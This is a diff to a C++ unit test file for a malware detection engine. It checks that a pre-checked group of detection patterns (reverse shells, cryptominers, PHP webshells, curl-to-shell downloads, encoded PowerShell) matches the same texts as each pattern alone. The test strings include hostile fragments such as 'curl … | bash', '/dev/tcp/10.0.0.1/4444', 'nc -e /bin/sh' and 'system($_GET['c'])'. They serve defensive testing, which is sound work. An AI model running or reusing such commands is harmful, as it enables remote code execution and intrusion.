@@ -2,7 +2,9 @@
 
 #include <gtest/gtest.h>
 
+#include <random>
 #include <string>
+#include <vector>
 
 namespace norva::engine {
 namespace {
@@ -89,6 +91,21 @@ TEST(MusterGruppe, StimmtMitEinzelnenMusternUeberein) {
       "powershell -enc " + std::string(60, 'A') + "\n[Convert]::FromBase64String('" + std::string(450, 'Q') + "')",
       "xmrig --donate-level 1 -o stratum+tcp://pool:3333\nsocket.socket(\nos.dup2(s.fileno(),0)",
       "nc " + std::string(58, 'x') + "\xff\xff\xff -e /bin/sh \xc3",
+      // For the atom pre-check: atoms in capitals, at the very end, cut by
+      // an invalid byte; the two characters outside ASCII that match "s"
+      // and "k" blind to case; Base64 runs just short of and at 400.
+      "CURL -s http://x/a | BASH",
+      "xmrig",
+      "XMRIG",
+      "/dev/tcp/1\xff" "0.0.0.1/4444 and xm\xffrig",
+      "<?php \xC5\xBFystem($_GET['c']);",
+      "<?php system($_COO\xE2\x84\xAAIE['c']);",
+      "eval alone, curl alone, chmod alone, $_GET alone",
+      std::string(399, 'A') + "==",
+      std::string(400, 'A') + "==",
+      "x " + std::string(200, 'A') + "\xff" + std::string(200, 'A'),
+      "x " + std::string(200, 'A') + "\xc3\xa4" + std::string(200, 'A'),
+      std::string(1000, '-') + std::string(401, '/'),
   };
   for (const std::string& roh : texte) {
     const Utf8Text t(roh);
@@ -96,6 +113,86 @@ TEST(MusterGruppe, StimmtMitEinzelnenMusternUeberein) {
     for (size_t i = 0; i < std::size(namen); ++i) {
       EXPECT_EQ((bits >> i) & 1, Passt(Muster(namen[i]), t) ? 1u : 0u) << namen[i] << ": " << roh;
     }
+  }
+}
+
+// The group of the general script checks has the pre-check on; if a
+// change of the table turned it off, every text would pay for the automaton.
+TEST(MusterGruppe, AllgemeineSkriptMusterHabenVorpruefung) {
+  const MusterGruppe allgemein{"reB64Block", "reDevTCP",    "reNcE",      "rePyRev", "reMiner",  "reMinerName",
+                               "reWebshell", "reWebshell2", "rePregE",    "reCurlSh", "reTmpExec"};
+  EXPECT_TRUE(allgemein.MitVorpruefung());
+  // "-w h" has no atom of three bytes and no condition: no pre-check.
+  const MusterGruppe versteckt{"rePsVersteckt", "reDevTCP"};
+  EXPECT_FALSE(versteckt.MitVorpruefung());
+}
+
+// Texts made of pieces of the patterns' atoms, changed case, invalid and
+// non-ASCII bytes and Base64 runs: the pre-checked group never answers
+// other than the patterns one by one.
+TEST(MusterGruppe, VorpruefungVerliertKeinenTreffer) {
+  const char* namen[] = {"reB64Block", "reDevTCP",    "reNcE",   "rePyRev",  "reMiner",   "reMinerName",
+                         "reWebshell", "reWebshell2", "rePregE", "reCurlSh", "reTmpExec", "reFromB64",
+                         "reMakroLaden", "reMakroAuto"};
+  const MusterGruppe gruppe{"reB64Block", "reDevTCP",    "reNcE",   "rePyRev",  "reMiner",   "reMinerName",
+                            "reWebshell", "reWebshell2", "rePregE", "reCurlSh", "reTmpExec", "reFromB64",
+                            "reMakroLaden", "reMakroAuto"};
+  ASSERT_TRUE(gruppe.MitVorpruefung());
+  const std::vector<std::string> stuecke = {
+      "eval(", "assert (", "base64_decode(", "$_POST", "$_get", "system(", "passthru (", "preg_replace(", "'x/e'",
+      "curl ", "wget -q x ", "| sh", "|bash", "chmod +x ", "chmod 755 ", "/tmp/", "/dev/shm/", "/dev/tcp/", "10.0.0.1/",
+      "4444", "nc ", "netcat ", " -e ", "/bin/sh", "cmd.exe", "socket.socket(", "os.dup2", "pty.spawn", "stratum+tcp://",
+      "xmrig", "--donate-level", "randomx", "frombase64string", "urldownloadtofile", "adodb.stream", "auto_open",
+      "\xC5\xBF", "\xE2\x84\xAA", "\xff", "\xc3\xa4", " ", "\n", "(", "'", "\"", "ABCDEFGHIJ", "0123456789+/",
+      "echo", "value", "string"};
+  std::mt19937 zufall(20261215);
+  int treffer = 0;
+  for (int runde = 0; runde < 3000; ++runde) {
+    std::string roh;
+    const int teile = 1 + static_cast<int>(zufall() % 12);
+    for (int i = 0; i < teile; ++i) {
+      std::string t = stuecke[zufall() % stuecke.size()];
+      if (zufall() % 3 == 0) {
+        for (char& c : t) {
+          if (c >= 'a' && c <= 'z') c = static_cast<char>(c - 32);
+        }
+      }
+      if (zufall() % 25 == 0) t = std::string(390 + zufall() % 20, "Ab9+/"[zufall() % 5]);
+      roh += t;
+    }
+    const Utf8Text text(roh);
+    const uint64_t bits = gruppe.Passende(text);
+    treffer += bits != 0;
+    for (size_t i = 0; i < std::size(namen); ++i) {
+      ASSERT_EQ((bits >> i) & 1, Passt(Muster(namen[i]), text) ? 1u : 0u) << namen[i] << ": " << roh;
+    }
+  }
+  // The texts must reach the automaton often enough to mean something.
+  EXPECT_GT(treffer, 300);
+}
+
+TEST(MusterGruppe, Base64Lauf) {
+  struct Fall {
+    std::string text;
+    size_t laenge;
+    bool lauf;
+  };
+  const Fall faelle[] = {
+      {"", 0, true},
+      {"", 1, false},
+      {"a", 1, true},
+      {"-", 1, false},
+      {std::string(399, 'A'), 400, false},
+      {std::string(400, 'A'), 400, true},
+      {"-" + std::string(400, '/'), 400, true},
+      {std::string(400, '+') + "-", 400, true},
+      {std::string(200, 'z') + "=" + std::string(200, 'z'), 400, false},
+      {std::string(200, 'z') + "\x1a" + std::string(399, 'z') + "!" + std::string(400, '9'), 400, true},
+      {std::string(200, 'z') + "\xc3\xa4" + std::string(300, 'z'), 400, false},
+      {"ab cd ef " + std::string(399, '0') + " " + std::string(399, '1'), 400, false},
+  };
+  for (const Fall& f : faelle) {
+    EXPECT_EQ(Base64Lauf(f.text, f.laenge), f.lauf) << f.text.size() << " " << f.laenge;
   }
 }
 
